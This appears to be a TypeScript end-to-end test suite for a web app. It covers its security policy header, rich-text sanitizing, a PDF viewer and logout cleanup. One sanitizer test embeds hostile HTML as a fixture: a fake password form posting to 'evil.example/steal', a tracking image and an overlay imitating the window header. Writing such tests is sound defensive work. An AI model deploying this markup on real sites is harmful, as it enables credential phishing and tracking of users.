import { ACCOUNTS, builtFile, logIn, openFailureDetail, waitForTop, win } from '../app.ts';
import type { Journey } from '../harness.ts';
import { openMePage, uploadAvatar } from './media.ts';

/**
 * Compares the JSON text of both values, so key order counts: {a:1,b:2} does not equal {b:2,a:1}.
 * Objects passed here must list their keys in the same order.
 */
function expectEqual(what: string, got: unknown, want: unknown): void {
  if (JSON.stringify(got) !== JSON.stringify(want)) {
    throw new Error(`${what}: expected ${JSON.stringify(want)}, got ${JSON.stringify(got)}`);
  }
}

/** A one-page PDF with one line of text, its cross-reference table counted out. */
function onePagePdf(text: string): string {
  // Position decides the object number: index 0 is written as object 1, and references such as "4
  // 0 R" rely on that. The null holds the place of object 4, whose length is not known yet.
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    null,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  // The text goes into a PDF string as it is, so it must be plain ASCII without parentheses or
  // backslashes.
  const stream = `BT /F1 36 Tf 30 90 Td (${text}) Tj ET`;
  // Length must match the stream exactly; for "Hello" it is 35. Characters equal bytes only while
  // the text is ASCII.
  objects[3] = `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`;
  let out = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((body, i) => {
    // Taken before the object is appended, so it points at the object's first byte. The first
    // offset is 9, the length of the header line.
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = out.length;
  // Entry 0 is the mandatory head of the free list, so five objects give a table of six entries.
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  // An entry must be exactly 20 bytes, which is why a space stands before the newline. Offset 9
  // becomes 0000000009.
  for (const o of offsets) out += `${String(o).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return out;
}

export const journeys: Journey[] = [
  {
    name: "page policy: the header and the page's own agree, and nobody may frame the app",
    async run({ page, baseUrl }) {
      const res = await page.request.get(baseUrl);
      // A missing header becomes an empty string and fails the comparison below with a readable
      // message.
      const header = res.headers()['content-security-policy'] ?? '';
      await page.goto(baseUrl);
      await waitForTop(page, 'login_win');
      const meta = await page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content');
      if (!meta) throw new Error('the page carries no policy of its own');
      // Browsers ignore frame-ancestors in a meta element, so only the header can carry it; the
      // rest must match word for word.
      expectEqual('the header', header, `${meta}; frame-ancestors 'none'`);
      for (const must of ["default-src 'self'", "form-action 'none'", "object-src 'none'"]) {
        if (!meta.includes(must)) throw new Error(`the policy lacks ${must}: ${meta}`);
      }
      // The one permitted use, for style attributes, is cut out first; any unsafe-inline still
      // left belongs to another directive.
      if (/unsafe-inline/.test(meta.replace("style-src-attr 'unsafe-inline'", ''))) {
        throw new Error(`the policy lets inline scripts or style sheets run: ${meta}`);
      }
    },
  },
  {
    name: 'rich text: hostile server text stays in its box, and its link opens outside the app',
    async run({ page, baseUrl, shot }) {
      // Each piece tries a different way out of the box: a global style sheet, a layer over the
      // window's header, a password form, an outside picture and a link. The checks below look for
      // each of them.
      const hostile =
        '<p>服务器维护中</p>' +
        '<style>body{background:red}.win{display:none}</style>' +
        // Single quotes: the detail viewer is handed the text as JSON, which escapes double ones.
        "<div style='position:fixed;top:0;left:0;right:0;height:200px;z-index:99999;background:#000;color:#fff'>假标题</div>" +
        "<form action='https://evil.example/steal'><input type='password' name='password'><button>重新登录</button></form>" +
        "<img src='https://evil.example/track.png' alt='跟踪'>" +
        "<a href='https://evil.example/'>外部链接</a>";
      await page.route('https://evil.example/**', (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: '<title>evil</title>' }),
      );
      const detail = await openFailureDetail(page, baseUrl, hostile);
      await detail.getByText('服务器维护中').waitFor();
      const found = await page.evaluate(() => {
        const box = document.querySelector('[data-win="common_detail_win"] .rich-text');
        const head = document.querySelector('[data-win="common_detail_win"] header');
        const r = head?.getBoundingClientRect();
        // Asks the browser what is really painted at the middle of the header. Had the fixed 200
        // px layer escaped, it would be found there instead.
        const atHeader = r
          ? document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2)
          : null;
        const style = box ? getComputedStyle(box) : undefined;
        // If the box is missing, controls and pictures become -1, so its absence cannot pass for
        // the expected 0.
        return {
          styleSheets: [...document.querySelectorAll('style')].filter((s) =>
            s.textContent?.includes('background:red'),
          ).length,
          controls: box?.querySelectorAll('form, input, button, select, textarea').length ?? -1,
          pictures: box?.querySelectorAll('img').length ?? -1,
          positioned: [...(box?.querySelectorAll('*') ?? [])].filter(
            (e) => getComputedStyle(e).position !== 'static',
          ).length,
          headerOnTop: !!(head && atHeader && head.contains(atHeader)),
          contained: style ? style.contain.includes('paint') || style.contain === 'content' : false,
          clipped: style?.overflowX !== 'visible',
          link: box?.querySelector('a')?.getAttribute('target') ?? null,
          rel: box?.querySelector('a')?.getAttribute('rel') ?? null,
        };
      });
      expectEqual('what is left of the hostile text', found, {
        styleSheets: 0,
        controls: 0,
        pictures: 0,
        positioned: 0,
        headerOnTop: true,
        contained: true,
        clipped: true,
        link: '_blank',
        rel: 'noopener noreferrer',
      });
      const before = page.url();
      // The wait starts before the click, since a popup opened earlier would go unnoticed.
      const popup = page.waitForEvent('popup');
      await detail.getByText('外部链接').click();
      await (await popup).close();
      expectEqual('the app stays where it was', page.url(), before);
      await waitForTop(page, 'common_detail_win');
      await shot('contained');
    },
  },
  {
    name: "pdf reader: its engine and worker draw a document under the page's policy",
    async run({ page, baseUrl, shot }) {
      await page.goto(baseUrl);
      await waitForTop(page, 'login_win');
      const view = builtFile('src/platform/web/pdfView.ts');
      // Given as text, so the page runs it exactly as written here.
      await page.evaluate(`(async () => {
        const m = await import(${JSON.stringify(view)});
        const file = new File([${JSON.stringify(onePagePdf('Hello'))}], 'a.pdf', { type: 'application/pdf' });
        m.openPdf(
          {
            open(className) {
              const el = document.createElement('div');
              el.className = 'overlay-layer ' + className;
              document.body.append(el);
              return { el, remove() { el.remove(); } };
            },
          },
          { url: URL.createObjectURL(file), file, release() {} },
        );
      })()`);
      const canvas = page.locator('canvas.pdf-page');
      await canvas.waitFor();
      // The page is drawn once some of its pixels are no longer blank.
      await page.waitForFunction(() => {
        const c = document.querySelector<HTMLCanvasElement>('canvas.pdf-page');
        const data = c?.getContext('2d')?.getImageData(0, 0, c.width, c.height).data;
        if (!data) return false;
        // Each pixel takes four bytes, red first and alpha last. White paper (255 red) fails the
        // first test, and an untouched canvas (0, 0, 0, 0) fails the second, so only dark, drawn
        // pixels count.
        for (let i = 0; i < data.length; i += 4) if (data[i] < 128 && data[i + 3] > 0) return true;
        return false;
      });
      await shot('pdf');
    },
  },
  {
    name: 'logout: the pictures looked at leave the phone, the remembered account stays',
    async run({ page, baseUrl, shot }) {
      await logIn(page, baseUrl, ACCOUNTS.employee);
      const form = await uploadAvatar(page, await openMePage(page));
      await form.locator('.photo-thumb img').click();
      const browser = page.getByRole('dialog', { name: '图片浏览' });
      await browser.getByRole('img', { name: '图片 1' }).click();
      await browser.waitFor({ state: 'detached' });
      // Opening a cache that does not exist creates it empty, so this gives 0 rather than an
      // error.
      const downloads = (): Promise<number> =>
        page.evaluate(async () => (await (await caches.open('app-downloads')).keys()).length);
      // Without a stored picture, the zero expected after logout would prove nothing.
      if ((await downloads()) === 0) throw new Error('the picture looked at was not downloaded');

      await win(page, 'image_win').getByRole('button', { name: '返回' }).click();
      await waitForTop(page, 'main_win');
      const me = await openMePage(page);
      await me.getByRole('button', { name: '退出登录' }).click();
      await page.getByRole('button', { name: '确定', exact: true }).click();
      await waitForTop(page, 'login_win');
      // Counted only once the login window is on top.
      expectEqual('files left in the download store', await downloads(), 0);
      const account = await win(page, 'login_win')
        .getByRole('textbox', { name: '考勤号' })
        .inputValue();
      expectEqual('the remembered account', account, ACCOUNTS.employee.username);
      await shot('logged-out');
    },
  },
];
